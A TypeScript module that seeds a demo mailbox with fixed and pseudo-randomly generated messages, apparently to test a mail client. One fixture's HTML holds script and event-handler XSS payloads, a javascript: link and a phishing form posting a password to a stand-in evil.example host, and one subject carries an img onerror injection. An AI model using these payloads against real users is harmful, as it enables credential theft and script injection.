import { MAIL_DOMAIN } from "./domain";
import type { DemoMessage, MailState } from "./mail-records";

/**
 * The demo mailbox of the signed-in user: about 150 messages across the standard folders, built
 * from fixed fixtures and a seeded generator so every world and every run of the same day looks
 * the same.
 */

const ME = `alex.morgan@${MAIL_DOMAIN}`;
const HOUR = 3_600_000;

interface Person {
  /**
   * May be empty; personLabel then gives the bare address.
   */
  name: string;
  /**
   * Needs an "@": message ids and the links in generated HTML take the part after it.
   */
  email: string;
}

/**
 * Fixtures and the cc line in seedMailbox pick these people by index, so a new entry belongs at
 * the end. Even there it changes the generated mail, since generated() scales its draw by the
 * length of the pool.
 */
const COLLEAGUES: Person[] = [
  { name: "Priya Raman", email: `priya.raman@${MAIL_DOMAIN}` },
  { name: "Marcus Chen", email: `marcus.chen@${MAIL_DOMAIN}` },
  { name: "Hannah Okafor", email: `hannah.okafor@${MAIL_DOMAIN}` },
  { name: "Diego Alvarez", email: `diego.alvarez@${MAIL_DOMAIN}` },
  { name: "Sofia Lindqvist", email: `sofia.lindqvist@${MAIL_DOMAIN}` },
  { name: "Tomás Herrera", email: `tomas.herrera@${MAIL_DOMAIN}` },
  { name: "Elena Petrova", email: `elena.petrova@${MAIL_DOMAIN}` },
  { name: "Jordan Reyes", email: `jordan.reyes@${MAIL_DOMAIN}` },
];

/**
 * Drawn for about 40% of the generated topics that are not HTML. Indexes matter here too: REPLY_ES
 * is signed by entry 4 and REPLY_DE by entry 3.
 */
const OUTSIDERS: Person[] = [
  { name: "Rachel Kim", email: "rachel.kim@northwindlogistics.com" },
  { name: "Ben Whitaker", email: "ben@whitaker-legal.co.uk" },
  { name: "Amélie Dubois", email: "amelie.dubois@atelier-lumen.fr" },
  { name: "Lukas Becker", email: "l.becker@kranzmedia.de" },
  { name: "Carmen Ortega", email: "carmen.ortega@solaris-energia.es" },
  { name: "Oliver Grant", email: "oliver.grant@brightpath.io" },
  { name: "Nadia Haddad", email: "nadia.haddad@cedarcapital.com" },
  { name: "Kenji Watanabe", email: "kenji.watanabe@hikari-systems.jp" },
];

/**
 * The pool for topics marked html, which therefore skip the draw that chooses between colleagues
 * and outsiders.
 */
const SERVICES: Person[] = [
  { name: "GitHub", email: "noreply@github.com" },
  { name: "Stripe", email: "receipts@stripe.com" },
  { name: "Cloudflare", email: "noreply@notify.cloudflare.com" },
  { name: "Linear", email: "notifications@linear.app" },
  { name: "Zoom", email: "no-reply@zoom.us" },
];

/** Deterministic pseudo-random numbers (mulberry32). */
function randomFrom(seed: number) {
  // The state is one unsigned 32-bit integer held in the closure, so each call of randomFrom
  // starts its own sequence and equal seeds give equal sequences.
  let a = seed >>> 0;
  return () => {
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    // Math.imul keeps the low 32 bits of the product; a plain multiplication could pass 2^53 and
    // lose them to rounding, which would give a different sequence.
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    // The shift by 0 makes the signed result unsigned, and dividing by 2^32 gives a value from 0
    // up to but not including 1, so Math.floor(rand() * length) is a valid index into any array
    // that has entries.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/**
 * Picks the unit by powers of 1024: 912 gives "912 B", 184,320 gives "180 KB" and 5,800,000 gives
 * "5.5 MB". Only megabytes keep a decimal, and there is no larger unit.
 */
export function sizeHuman(bytes: number): string {
  if (bytes < 1024) return `${bytes} B`;
  if (bytes < 1024 * 1024) return `${Math.round(bytes / 1024)} KB`;
  return `${(bytes / (1024 * 1024)).toFixed(1)} MB`;
}

/**
 * Whitespace is collapsed before the cut, so the 140 characters are spent on visible text and the
 * preview stays on one line.
 */
function previewOf(text: string): string {
  return text.replace(/\s+/g, " ").trim().slice(0, 140);
}

/**
 * The order of the steps matters. Style and head blocks go first, content included, because the
 * plain tag rule would leave their CSS behind as text. Each tag becomes a space, so neighbouring
 * table cells do not run together, and the last steps remove the surplus. "&amp;" is decoded after
 * "&nbsp;", so an escaped "&amp;nbsp;" ends as the literal "&nbsp;". Other entities stay as
 * written.
 */
function textFromHtml(markup: string): string {
  return markup
    .replace(/<(style|head)[\s\S]*?<\/\1>/gi, " ")
    .replace(/<[^>]+>/g, " ")
    .replace(/&nbsp;/g, " ")
    .replace(/&amp;/g, "&")
    .replace(/\s+/g, " ")
    .trim();
}

type Attachment = DemoMessage["attachments"][number];

/**
 * One buffer shared by every .png attachment of every mailbox, so nothing may write into it.
 */
const TINY_PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAYAAAAf8/9hAAAAKElEQVR4nGNgGAWjYBSMglEwCkbBKBgFo2AUjIJRMApGwSgYBaNgGAQAAP//AwBb1QABNQ0NRwAAAABJRU5ErkJggg==",
  "base64",
);

const NOISE_BLOCK = 4096;

/**
 * A block of pseudo-random bytes that a file's body repeats: megabytes of attachments cost a few
 * thousand draws instead of one per byte, and still look like binary data to a reader.
 */
function noiseBlock(rand: () => number): Buffer {
  const block = Buffer.alloc(NOISE_BLOCK);
  for (let i = 0; i < NOISE_BLOCK; i += 4) block.writeUInt32LE(Math.floor(rand() * 2 ** 32), i);
  return block;
}

function fileBytes(filename: string, size: number, rand: () => number): Buffer {
  const ext = filename.split(".").pop()?.toLowerCase();
  if (ext === "png") return TINY_PNG;
  const head =
    ext === "pdf"
      ? "%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\n"
      : ext === "ics"
        ? "BEGIN:VCALENDAR\r\nVERSION:2.0\r\nPRODID:-//Velkor//Demo//EN\r\nEND:VCALENDAR\r\n"
        : ext === "csv"
          ? "region,quarter,revenue\nEMEA,Q3,412000\nAMER,Q3,598500\nAPAC,Q3,287300\n"
          : "";
  // every byte is written below, so the buffer need not be zeroed first
  const bytes = Buffer.allocUnsafe(Math.max(size, head.length));
  bytes.write(head, "utf8");
  if (ext === "csv") bytes.fill(10, head.length);
  else bytes.fill(noiseBlock(rand), head.length);
  return bytes;
}

/**
 * Looked up by the extension exactly as written, so fixture file names need a lower-case one; an
 * extension without a key becomes application/octet-stream.
 */
const CONTENT_TYPES: Record<string, string> = {
  pdf: "application/pdf",
  png: "image/png",
  jpg: "image/jpeg",
  xlsx: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
  docx: "application/vnd.openxmlformats-officedocument.wordprocessingml.document",
  zip: "application/zip",
  ics: "text/calendar",
  csv: "text/csv",
};

/**
 * The short form shared by fixtures and generated mail. seedMailbox fills in what is left out: the
 * user as recipient, no cc, already read, no star, no files.
 */
interface Draft {
  /**
   * Spelled like the ids of FOLDERS in mail-store.ts, letter case included, since canonicalFolder
   * maps requested names onto those ids.
   */
  folder: string;
  from: Person;
  to?: string[];
  cc?: string[];
  subject: string;
  /**
   * Counted back from the midnight UTC that starts the current day, not from the present moment.
   * Fractions work: 0.4 is 24 minutes, so 23:36 the evening before.
   */
  hoursAgo: number;
  /**
   * Where text is given it feeds both the preview and the plain body; with html alone, both come
   * from the stripped markup.
   */
  text?: string;
  html?: string;
  unread?: boolean;
  starred?: boolean;
  /**
   * File name and size in bytes; the extension decides the content and the content type.
   */
  files?: [string, number][];
  /** The list record carries the body too (the reader can fall back to it). */
  bodyInList?: boolean;
  inReplyTo?: string;
}

/**
 * The sender of everything in Sent and Drafts, and the recipient wherever a draft names none.
 */
const ME_PERSON: Person = { name: "Alex Morgan", email: ME };

/**
 * A full document with a style block, a media query and remote images, one of them a single pixel.
 * The title sits in the head, which textFromHtml drops, so the preview starts with the heading in
 * the body.
 */
const NEWSLETTER_HTML = `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Northwind Weekly</title>
<style>
  body { margin: 0; background: #f4f1ea; font-family: Georgia, serif; }
  .wrap { max-width: 640px; margin: 0 auto; background: #ffffff; }
  .hero { background: #0f3d3e; color: #f4f1ea; padding: 32px; }
  .hero h1 { font-size: 28px; margin: 0 0 8px; }
  .story { padding: 20px 32px; border-bottom: 1px solid #e5e0d5; }
  .story h2 { color: #0f3d3e; font-size: 18px; }
  .cta { display: inline-block; background: #e07a5f; color: #fff; padding: 10px 18px; border-radius: 4px; text-decoration: none; }
  @media (max-width: 600px) { .story { padding: 16px; } }
</style></head>
<body><div class="wrap">
  <div class="hero"><h1>Northwind Weekly</h1><p>Freight, ports and the supply chain in five minutes.</p></div>
  <img src="https://cdn.northwindlogistics.com/newsletter/2026/banner-port.jpg" width="640" height="200" alt="Container port at dawn">
  <div class="story"><h2>Rotterdam throughput up 6%</h2><p>Volumes through the Maasvlakte terminals rose again this month as carriers returned to the northern loop.</p>
  <a class="cta" href="https://northwindlogistics.com/insights/rotterdam?utm_source=newsletter">Read the analysis</a></div>
  <div class="story"><h2>Air cargo rates ease</h2><p>Spot rates on the transpacific lane fell for the third week running.</p>
  <img src="https://track.northwindlogistics.com/open.gif?u=8812" width="1" height="1" alt=""></div>
  <div class="story" style="font-size:12px;color:#8a8474">You receive this because you subscribed at northwindlogistics.com. <a href="https://northwindlogistics.com/unsubscribe?u=8812">Unsubscribe</a></div>
</div></body></html>`;

/**
 * The table is fixed at 1400px with cells that do not wrap, so it is wider than most reading panes
 * and has to scroll or shrink there.
 */
const PRODUCT_HTML = `<html><head><style>
  .card { border: 1px solid #d0d7de; border-radius: 6px; padding: 16px; font-family: -apple-system, Segoe UI, sans-serif; }
  .btn { background: #1f883d; color: #ffffff; padding: 8px 14px; border-radius: 6px; text-decoration: none; }
  table.wide { width: 1400px; border-collapse: collapse; }
  table.wide td { border: 1px solid #d0d7de; padding: 4px 8px; white-space: nowrap; }
</style></head><body>
<div class="card"><p><strong>velkor/gateway</strong> — Pull request #482 was merged.</p>
<p>Adds rate limiting to the IMAP proxy and retries for provider timeouts.</p>
<table class="wide"><tr><td>file</td><td>server/imap/proxy.ts</td><td>+184 −37</td><td>server/imap/retry.ts</td><td>+92 −0</td><td>server/limits.ts</td><td>+41 −12</td><td>tests/imap.test.ts</td><td>+210 −4</td></tr></table>
<p><a class="btn" href="https://github.com/velkor/gateway/pull/482">View pull request</a></p>
<img src="https://avatars.githubusercontent.com/u/918273?s=40" width="20" height="20" alt="">
</div></body></html>`;

/**
 * Holds a script, an inline event handler, a javascript: link, a form, an iframe and a full-page
 * overlay. seedMailbox copies it into html_body unchanged, so whatever displays the message
 * receives all of it.
 */
const HOSTILE_HTML = `<html><head><style>body{background:#000}</style><script>alert('x')</script></head><body>
<p>Your invoice is ready. <a href="javascript:alert(1)">Open invoice</a></p>
<img src="x" onerror="alert('img')">
<form action="https://evil.example/collect"><input name="password" type="password"><button>Verify account</button></form>
<iframe src="https://evil.example/frame"></iframe>
<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">Overlay</p>
</body></html>`;

/**
 * Builds a table whose rows alone exceed 1 MiB (1,048,576 bytes). It runs once, when FIXTURES is
 * created at load, and every mailbox shares the resulting string.
 */
function bigHtml(): string {
  const rows: string[] = [];
  let i = 0;
  // Each column is derived from n, so the text is the same on every run: n = 10 gives SKU-100070,
  // Warehouse E, 370 units and week 11.
  const row = (n: number) =>
    `<tr><td>${n}</td><td>SKU-${(100000 + n * 7) % 999983}</td><td>Warehouse ${String.fromCharCode(65 + (n % 6))}</td><td>${(n * 37) % 1000} units</td><td>Restock scheduled for week ${(n % 52) + 1}; supplier confirmed allocation and freight booking.</td></tr>`;
  let size = 0;
  // Only row characters are counted, not the page around them, so the finished body ends a little
  // above this limit.
  while (size < 1_050_000) {
    const r = row(i++);
    rows.push(r);
    size += r.length;
  }
  // After the loop i equals the number of rows, because row(i++) counted each one.
  return `<html><head><style>table{border-collapse:collapse;font:12px sans-serif}td{border:1px solid #ccc;padding:2px 6px}</style></head><body><h2>Full inventory export — all regions</h2><p>${i} lines follow.</p><table>${rows.join("")}</table></body></html>`;
}

/**
 * The line starting with "On " is where seedMailbox cuts the preview, so only the new text and the
 * signature show in the list. The nested "> >" lines give a quote two levels deep.
 */
const REPLY_EN = `Perfect, Thursday at 2 pm it is. I've booked the Harbor room and will send the dial-in.

Priya

On Mon, Dec 14, 2026 at 9:12 AM Alex Morgan <${ME}> wrote:
> Thursday works for me. I'll bring the revised vendor list and the Q3 numbers.
>
> > On Fri, Dec 11, 2026 at 4:40 PM Priya Raman <priya.raman@${MAIL_DOMAIN}> wrote:
> > Could we move the vendor review to Thursday? The Northwind contract needs another pass.
>
> Alex`;

/**
 * Here the cut falls at "El lun", the Spanish form of the reply header.
 */
const REPLY_ES = `Hola Alex,

Perfecto, confirmamos la instalación de los paneles para el 12 de enero. Te envío el presupuesto actualizado mañana.

Un saludo,
Carmen

El lun, 14 dic 2026 a las 10:05, Alex Morgan (<${ME}>) escribió:
> Hola Carmen,
> ¿Podemos confirmar la fecha de instalación en la oficina de Valencia?
> Gracias,
> Alex`;

/**
 * The cut is at "Le mar."; the earlier line starting with "Les" does not trigger it, since the
 * pattern wants a space right after "Le".
 */
const REPLY_FR = `Bonjour Alex,

Les maquettes finales sont en ligne. Nous avons ajusté la typographie comme demandé.

Bien cordialement,
Amélie

Le mar. 15 déc. 2026 à 11:20, Alex Morgan <${ME}> a écrit :
> Bonjour Amélie,
> Pourriez-vous revoir la typographie de la page d'accueil ?
> Merci d'avance,
> Alex`;

/**
 * The German header starts with "Am " and puts the verb before the name, unlike the other three
 * replies, where the verb closes the line.
 */
const REPLY_DE = `Hallo Alex,

anbei wie besprochen das Angebot für die Videoproduktion. Drehbeginn wäre die zweite Januarwoche.

Viele Grüße
Lukas

Am Mi., 16. Dez. 2026 um 08:45 schrieb Alex Morgan <${ME}>:
> Hallo Lukas,
> könnt ihr uns bis Freitag ein Angebot schicken?
> Danke und beste Grüße
> Alex`;

/**
 * A forward has no ">" marks: the block from "From: " down is the only sign of where the older
 * message begins, and the preview stops there.
 */
const FORWARD_TEXT = `FYI — see the note from legal below. Can you make sure the DPA goes out before the 31st?

Marcus

From: Ben Whitaker <ben@whitaker-legal.co.uk>
Sent: Tuesday, December 15, 2026 3:02 PM
To: Marcus Chen <marcus.chen@${MAIL_DOMAIN}>
Subject: Data processing agreement — Velkor / Northwind

Marcus,

We have reviewed the data processing agreement. Two clauses (7.2 and 11.4) need the standard contractual clauses attached. Once that is done we are happy for it to be signed.

Kind regards,
Ben Whitaker
Whitaker Legal LLP`;

/**
 * Position matters: it sets the uid, and seedMailbox adds threading headers to whichever entry is
 * first. Within each folder the entries run from newest to oldest. Unusual cases sit among the
 * plain ones, such as right-to-left text, a very long subject, markup inside a subject and a
 * sender without a name.
 */
const FIXTURES: Draft[] = [
  {
    folder: "INBOX",
    from: COLLEAGUES[0],
    subject: "Re: Vendor review — move to Thursday?",
    hoursAgo: 0.4,
    text: REPLY_EN,
    unread: true,
    starred: true,
  },
  {
    folder: "INBOX",
    from: OUTSIDERS[0],
    subject: "Northwind Weekly: Rotterdam throughput up 6%",
    hoursAgo: 1.5,
    html: NEWSLETTER_HTML,
    unread: true,
  },
  {
    folder: "INBOX",
    from: OUTSIDERS[4],
    subject: "Re: Instalación de paneles — oficina de Valencia",
    hoursAgo: 3,
    text: REPLY_ES,
    unread: true,
    files: [["Presupuesto_Valencia_v2.pdf", 184_320]],
  },
  {
    folder: "INBOX",
    from: OUTSIDERS[2],
    subject: "Re: Maquettes finales — refonte du site",
    hoursAgo: 5,
    text: REPLY_FR,
    files: [
      ["maquette-accueil.png", TINY_PNG.length],
      ["guide-typographique.pdf", 412_000],
    ],
  },
  {
    folder: "INBOX",
    from: OUTSIDERS[3],
    subject: "Re: Angebot Videoproduktion Q1",
    hoursAgo: 7,
    text: REPLY_DE,
    unread: true,
    files: [["Angebot_Kranzmedia_2027.docx", 58_900]],
  },
  {
    folder: "INBOX",
    from: COLLEAGUES[1],
    subject: "Fwd: Data processing agreement — Velkor / Northwind",
    hoursAgo: 9,
    text: FORWARD_TEXT,
    starred: true,
  },
  {
    folder: "INBOX",
    from: COLLEAGUES[2],
    subject:
      "Q4 planning offsite: agenda, travel arrangements, room assignments, dietary requirements, the shuttle schedule from the airport and everything else you need to know before Monday morning",
    hoursAgo: 11,
    text: "Hi all,\n\nThe full agenda for the offsite is attached. Shuttles leave Terminal 2 every 30 minutes from 7:00.\n\nHannah",
    files: [
      ["Offsite_Agenda.pdf", 96_000],
      ["Room_Assignments.xlsx", 23_400],
      ["offsite.ics", 640],
    ],
    bodyInList: true,
  },
  {
    folder: "INBOX",
    from: { name: "نادية حداد", email: "nadia.haddad@cedarcapital.com" },
    subject: "تأكيد موعد الاجتماع الأسبوع القادم",
    hoursAgo: 14,
    text: "مرحباً أليكس،\n\nنؤكد اجتماعنا يوم الثلاثاء الساعة العاشرة صباحاً في مكتب دبي.\n\nمع أطيب التحيات،\nنادية",
    unread: true,
  },
  {
    folder: "INBOX",
    from: COLLEAGUES[4],
    subject: "🎉 Team lunch Friday — vote for the place! 🍣🌮🍕",
    hoursAgo: 20,
    text: "Hej everyone! 🙌\n\nVote by Thursday noon:\n🍣 Sushi Zen\n🌮 La Taquería\n🍕 Forno Rosso\n\n— Sofia 😊",
  },
  {
    folder: "INBOX",
    from: SERVICES[0],
    subject: "[velkor/gateway] Merged: Rate limiting for the IMAP proxy (#482)",
    hoursAgo: 23,
    html: PRODUCT_HTML,
  },
  {
    folder: "INBOX",
    from: { name: "Inventory Bot", email: `inventory-bot@${MAIL_DOMAIN}` },
    subject: "Full inventory export — all regions (large)",
    hoursAgo: 26,
    html: bigHtml(),
    files: [["inventory-export.csv", 2_400_000]],
  },
  {
    folder: "INBOX",
    from: { name: "Account Security", email: "security@acc0unt-verify.example" },
    subject: '<img src=x onerror=alert(1)> Action required: verify your "account"',
    hoursAgo: 30,
    html: HOSTILE_HTML,
    unread: true,
  },
  {
    folder: "INBOX",
    from: COLLEAGUES[6],
    subject: "Quick question about the SSO rollout",
    hoursAgo: 33,
    text: "Alex, are we still switching the remaining offices to Entra sign-in on the 5th? The Berlin team asked.\n\nElena",
    bodyInList: true,
    unread: true,
  },
  {
    folder: "INBOX",
    from: { name: "", email: "no-name@brightpath.io" },
    subject: "",
    hoursAgo: 36,
    text: "",
  },
  {
    folder: "INBOX",
    from: { name: "Ofer Levi", email: "ofer.levi@hikari-systems.jp" },
    subject: "שלום — עדכון לגבי ההתקנה בתל אביב",
    hoursAgo: 40,
    text: "שלום אלכס,\n\nההתקנה הושלמה בהצלחה. נשמח לקבל משוב.\n\nתודה,\nעופר",
  },
  {
    folder: "INBOX",
    from: SERVICES[1],
    subject: "Your receipt from Velkor Inc. #2291-4410",
    hoursAgo: 44,
    html: `<html><head><style>.total{font-size:22px;font-weight:bold}</style></head><body><p>Receipt #2291-4410</p><p class="total">$1,249.00</p><p>Paid with Visa •••• 4242</p></body></html>`,
    files: [["Receipt-2291-4410.pdf", 31_200]],
    bodyInList: true,
  },
  // Sent
  {
    folder: "Sent",
    from: ME_PERSON,
    to: [`Priya Raman <${COLLEAGUES[0].email}>`],
    subject: "Re: Vendor review — move to Thursday?",
    hoursAgo: 0.2,
    text: "Thursday works. See you then.\n\nAlex",
  },
  {
    folder: "Sent",
    from: ME_PERSON,
    to: [`Lukas Becker <${OUTSIDERS[3].email}>`],
    subject: "Angebot Videoproduktion Q1",
    hoursAgo: 50,
    text: "Hallo Lukas,\n\nkönnt ihr uns bis Freitag ein Angebot schicken?\n\nDanke und beste Grüße\nAlex",
  },
  // Drafts
  {
    folder: "Drafts",
    from: ME_PERSON,
    to: [`Nadia Haddad <${OUTSIDERS[6].email}>`],
    subject: "Follow-up: Series B data room access",
    hoursAgo: 4,
    text: "Hi Nadia,\n\nI've asked our counsel to",
  },
  // Spam
  {
    folder: "Spam",
    from: { name: "Prize Center", email: "winner@lucky-prize.example" },
    subject: "You have WON a $500 gift card!!!",
    hoursAgo: 12,
    html: `<html><body><h1 style="color:red">Congratulations!</h1><img src="https://lucky-prize.example/pixel.gif"><p><a href="https://lucky-prize.example/claim">Claim now</a></p></body></html>`,
    unread: true,
  },
];

/**
 * {n} and {company} are filled in by generated(). The body of an html topic is placed into markup
 * as it stands, so it must itself be valid there.
 */
const TOPICS: { subject: string; body: string; html?: boolean }[] = [
  {
    subject: "Weekly sync notes",
    body: "Notes from today's sync: hiring plan approved, the billing migration slips a week, and we need an owner for the status page.",
  },
  {
    subject: "Invoice INV-{n} is due",
    body: "This is a friendly reminder that invoice INV-{n} is due in 7 days. Let us know if you need a copy.",
  },
  {
    subject: "Contract renewal — {company}",
    body: "Our agreement renews at the end of the month. Attached is the renewal summary with the updated seat count.",
  },
  {
    subject: "Design review: mobile onboarding",
    body: "I've put the new onboarding screens in the shared folder. Comments welcome before Wednesday.",
  },
  {
    subject: "Customer escalation: delayed shipment",
    body: "The customer reports order #{n} still hasn't arrived. Carrier says it's held at customs. Can someone follow up today?",
  },
  {
    subject: "Expense report approved",
    body: "Your expense report for the conference trip has been approved and will be paid in the next payroll run.",
  },
  {
    subject: "Interview feedback — Senior Backend Engineer",
    body: "Strong system design round, a bit rushed on the coding exercise. I'd lean hire. Scorecard is in the ATS.",
  },
  {
    subject: "Security patch window tonight",
    body: "We'll patch the mail gateway hosts between 22:00 and 23:00 UTC. Expect a few minutes of IMAP reconnects.",
  },
  {
    subject: "Draft press release for review",
    body: "Here's the draft announcement for the Northwind partnership. Legal has seen it; marketing wants a final read.",
  },
  {
    subject: "Board deck — final numbers",
    body: "Finance updated the ARR slide and the burn chart. Please check the headcount figures on slide 9.",
  },
  {
    subject: "Your pull request was reviewed",
    body: "A reviewer left 3 comments and requested changes on your pull request.",
    html: true,
  },
  {
    subject: "New sign-in to your account",
    body: "We noticed a new sign-in from Chrome on macOS. If this was you, no action is needed.",
    html: true,
  },
  {
    subject: "Meeting recording available",
    body: "The recording of 'Quarterly all-hands' is now available for 30 days.",
    html: true,
  },
  {
    subject: "Office move: parking and access cards",
    body: "New access cards are ready at reception from Monday. Parking permits move to the app.",
  },
  {
    subject: "Benefits enrolment closes Friday",
    body: "Reminder: open enrolment for health and pension benefits closes this Friday at 17:00.",
  },
];

const COMPANIES = [
  "Northwind",
  "Brightpath",
  "Cedar Capital",
  "Hikari Systems",
  "Solaris Energía",
  "Kranz Media",
];
/**
 * About 18% of generated messages take one of these. Each pick of assets.zip costs 5.8 million
 * draws in fileBytes, which makes it the slowest to seed.
 */
const FILE_NAMES: [string, number][] = [
  ["Q3_Report.pdf", 1_250_000],
  ["budget-2027.xlsx", 48_300],
  ["screenshot.png", TINY_PNG.length],
  ["meeting-notes.docx", 22_100],
  ["assets.zip", 5_800_000],
  ["invite.ics", 912],
];

/** Generated everyday traffic for a folder. */
function generated(folder: string, count: number, rand: () => number, startHours: number): Draft[] {
  const drafts: Draft[] = [];
  // Grows by 3 to 33 hours per message, so a folder's drafts come out newest first. Starting INBOX
  // at 45 keeps its generated mail older than the fixtures there, which reach back 44 hours.
  let hours = startHours;
  for (let i = 0; i < count; i++) {
    const topic = TOPICS[Math.floor(rand() * TOPICS.length)];
    // From 4000 to 8999, drawn even when the topic has no {n}.
    const n = 4000 + Math.floor(rand() * 5000);
    const company = COMPANIES[Math.floor(rand() * COMPANIES.length)];
    const pool = topic.html ? SERVICES : rand() < 0.6 ? COLLEAGUES : OUTSIDERS;
    const sender = pool[Math.floor(rand() * pool.length)];
    // One n and one company serve the whole message, so an invoice number agrees between subject
    // and body.
    const fill = (s: string) => s.replace(/\{n\}/g, String(n)).replace(/\{company\}/g, company);
    const body = fill(topic.body);
    hours += 3 + rand() * 30;
    // In these two folders the person picked as sender becomes the recipient, and the greeting and
    // signature swap to match.
    const outgoing = folder === "Sent" || folder === "Drafts";
    const withFile = rand() < 0.18;
    // Property order is draw order: unread draws only for INBOX, then starred draws, then the file
    // pick draws only when withFile holds. Reordering these properties changes the generated mail.
    drafts.push({
      folder,
      from: outgoing ? ME_PERSON : sender,
      to: outgoing ? [`${sender.name} <${sender.email}>`] : undefined,
      subject: fill(topic.subject),
      hoursAgo: hours,
      text: topic.html
        ? undefined
        : `Hi ${outgoing ? sender.name.split(" ")[0] : "Alex"},\n\n${body}\n\nBest,\n${outgoing ? "Alex" : sender.name.split(" ")[0]}`,
      html: topic.html
        ? `<html><head><style>.box{font-family:Arial,sans-serif;border:1px solid #e2e8f0;padding:16px}</style></head><body><div class="box"><p>${body}</p><p><a href="https://${sender.email.split("@")[1]}/settings">Manage notifications</a></p></div></body></html>`
        : undefined,
      unread: folder === "INBOX" && rand() < 0.25,
      starred: rand() < 0.08,
      files: withFile ? [FILE_NAMES[Math.floor(rand() * FILE_NAMES.length)]] : undefined,
    });
  }
  return drafts;
}

function startOfDay(now: Date): number {
  // Uses the UTC parts throughout, so the server's time zone does not move the result.
  return Date.UTC(now.getUTCFullYear(), now.getUTCMonth(), now.getUTCDate());
}

function personLabel(p: Person): string {
  return p.name ? `${p.name} <${p.email}>` : p.email;
}

export function seedMailbox(now: Date): MailState {
  // A new generator for each call, so every mailbox starts from the same first draw.
  const rand = randomFrom(20261223);
  const anchor = startOfDay(now);
  // The folders are generated from top to bottom with the same generator, so raising the 70 for
  // INBOX also changes the folders after it. With 20 fixtures and 134 generated drafts the mailbox
  // holds 154 messages.
  const drafts: Draft[] = [
    ...FIXTURES,
    ...generated("INBOX", 70, rand, 45),
    ...generated("Sent", 22, rand, 52),
    ...generated("Drafts", 3, rand, 10),
    ...generated("Archive", 26, rand, 200),
    ...generated("Trash", 8, rand, 20),
    ...generated("Spam", 5, rand, 30),
  ];
  // Handed out in list order, so the first fixture is 1001 and the last generated spam message is
  // 1154.
  let uid = 1001;
  const messages: DemoMessage[] = drafts.map((d) => {
    const id = String(uid);
    // Attachment ids join the message id and a position counted from 1: the fourth fixture has
    // 1004.1 and 1004.2.
    const attachments: Attachment[] = (d.files ?? []).map(([filename, size], i) => {
      const data = fileBytes(filename, size, rand);
      // The size reported is the real buffer length, not the requested one, so it agrees with the
      // data even where fileBytes ignored or raised the request.
      return {
        id: `${id}.${i + 1}`,
        filename,
        content_type: CONTENT_TYPES[filename.split(".").pop() ?? ""] ?? "application/octet-stream",
        size: data.length,
        data,
      };
    });
    // With ?? a text that is present but empty is kept and does not fall back to the markup.
    const plain = d.text ?? (d.html ? textFromHtml(d.html) : "");
    // id was read before uid++ moves the counter, so both carry the same number. The preview ends
    // at the first line that opens like a reply header; a normal sentence starting a line with "On
    // " would end it early too. Text stripped from HTML has no line breaks left, so it is not cut
    // there.
    const message: DemoMessage = {
      id,
      uid: uid++,
      folder: d.folder,
      subject: d.subject,
      sender_name: d.from.name,
      sender_email: d.from.email,
      to: d.to ?? [personLabel(ME_PERSON)],
      cc: d.cc ?? [],
      date: new Date(anchor - d.hoursAgo * HOUR).toISOString(),
      preview: previewOf(plain.split(/\n\s*(On |El |Le |Am |From: )/)[0]),
      unread: d.unread ?? false,
      starred: d.starred ?? false,
      has_attachments: attachments.length > 0,
      html_body: d.html,
      text_body: d.text ?? (d.html ? plain : undefined),
      attachments,
      message_id: `<${id}.${Math.floor(rand() * 1e9).toString(36)}@${d.from.email.split("@")[1] || MAIL_DOMAIN}>`,
      body_in_list: d.bodyInList === true,
    };
    return message;
  });
  // Replies carry the threading headers of the message they answer.
  const first = messages[0];
  // Relies on the vendor review reply staying first in FIXTURES; an entry placed ahead of it would
  // receive these headers and the cc list instead.
  first.in_reply_to = `<thread-vendor-review@${MAIL_DOMAIN}>`;
  // Ancestors are listed oldest first and end with the direct parent, the same id as in
  // in_reply_to.
  first.references = `<thread-vendor-review-0@${MAIL_DOMAIN}> <thread-vendor-review@${MAIL_DOMAIN}>`;
  first.cc = [personLabel(COLLEAGUES[1]), personLabel(COLLEAGUES[3])];
  // uid has already moved past the last message, so nextUid is 1155.
  return { nextUid: uid, messages };
}
